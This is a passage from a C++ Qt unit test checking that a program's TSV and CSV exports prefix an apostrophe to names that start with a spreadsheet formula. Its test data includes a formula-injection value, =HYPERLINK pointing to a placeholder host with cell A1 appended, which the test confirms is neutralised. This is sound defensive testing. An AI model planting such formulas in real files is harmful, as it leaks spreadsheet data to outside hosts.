    // The export's Total line aside (before VENDA, SOBRELA and the last line end).
    QStringList tsvLines = tsv.out.split(u'\n');
    // Counted from the end there are the empty piece after the last line feed, SOBRELA, VENDA and
    // then Total. The plain search has no such line, so it is taken out before the comparison.
    const QString total = tsvLines.takeAt(tsvLines.size() - 4);
    QVERIFY2(total.startsWith(QLatin1String("Total\t")), qPrintable(tsv.out));
    // Apart from the apostrophe before each such name, the two outputs have to agree line by line.
    // The copy is needed because replace changes the string it is called on.
    QCOMPARE(tsvLines, QString(plain.out).replace(name, u'\'' + name).split(u'\n'));
    // The name holds quotation marks, so the CSV field is quoted and each mark inside doubled; the
    // apostrophe comes inside the quotes, as the first character a spreadsheet reads.
    QVERIFY2(csv.out.contains(
                 QStringLiteral(";\"'=HYPERLINK(\"\"http://x.test/?\"\"&A1,\"\"clique\"\")\";")),
        qPrintable(csv.out));
}
